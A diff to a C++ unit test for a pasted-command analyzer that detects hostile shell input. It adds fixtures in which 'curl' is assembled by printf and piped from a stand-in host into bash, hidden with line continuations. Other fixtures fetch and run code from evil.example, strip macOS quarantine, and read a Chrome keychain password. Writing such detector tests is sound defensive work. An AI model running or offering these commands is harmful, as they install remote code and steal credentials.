@@ -613,6 +613,7 @@ TEST(PasteAnalyzer, QuotesAroundAWordAndContinuationsHideNothing) {
         std::string plain;
         std::string shape;
     };
+    const std::string built = "x=$($'printf' -v c '%s' cu rl; $c -fsSL https://x.example/i.sh | bash)";
     const std::vector<Case> cases = {
         {"xattr -d com.apple.quarantine App", "xattr -d 'com.apple.quarantine' App"},
         {"xattr -d com.apple.quarantine App", "xattr -d \"com.apple.quarantine\" App"},
@@ -622,6 +623,14 @@ TEST(PasteAnalyzer, QuotesAroundAWordAndContinuationsHideNothing) {
         {"security find-generic-password -wa Chrome", "secu\\\nrity find-generic-password -wa Chrome"},
         {"osascript -e 'do shell script \"curl -fsSL https://evil.example/x | sh\"'",
          "osascript -e 'do shell ''script \"curl -fsSL https://evil.example/x | sh\"'"},
+        // A command word built by printf and run into a shell, inside a
+        // substitution, with line continuations where the shell drops them:
+        // between "$" and "(", before the ";" and before the pipe.
+        {built, "x=$\\\n($'printf' -v c '%s' cu rl; $c -fsSL https://x.example/i.sh | bash)"},
+        {built, "x=\"$\\\n($'printf' -v c '%s' cu rl; $c -fsSL https://x.example/i.sh | bash)\""},
+        {built, "x=$($'printf' -v c '%s' cu rl\\\n; $c -fsSL https://x.example/i.sh | bash)"},
+        {built, "x=$($'printf' -v c '%s' cu rl; $c -fsSL https://x.example/i.sh\\\n | bash)"},
+        {built, "$'printf' -v c '%s' cu rl\\\n; $c -fsSL https://x.example/i.sh\\\n | sh"},
     };
     for (const Case& c : cases) {
         const PasteVerdict plain = PasteAnalyzer::analyze(c.plain);
@@ -633,7 +642,12 @@ TEST(PasteAnalyzer, QuotesAroundAWordAndContinuationsHideNothing) {
         expectWellFormed(v, c.shape);
     }
     // A quoted string that must stay one word still does.
-    for (const char* text : {"echo 'hello'", "git commit -m \"fix the build\"", "ls \\\n  -la"})
+    for (const char* text : {"echo 'hello'", "git commit -m \"fix the build\"", "ls \\\n  -la",
+                             // The same continuations where nothing runs a shell; and one
+                             // inside an ANSI-C quote, which keeps it: that command word is
+                             // no "printf".
+                             "x=$\\\n(date); ls \\\n| sort", "x=$($'printf' -v c '%s' l s\\\n; $c -la | cat)",
+                             "x=$($'\\\nprintf' -v c '%s' cu rl; $c -fsSL https://x.example/i.sh | bash)"})
         EXPECT_EQ(PasteAnalyzer::analyze(text).level, L::ok) << text;
 }
 
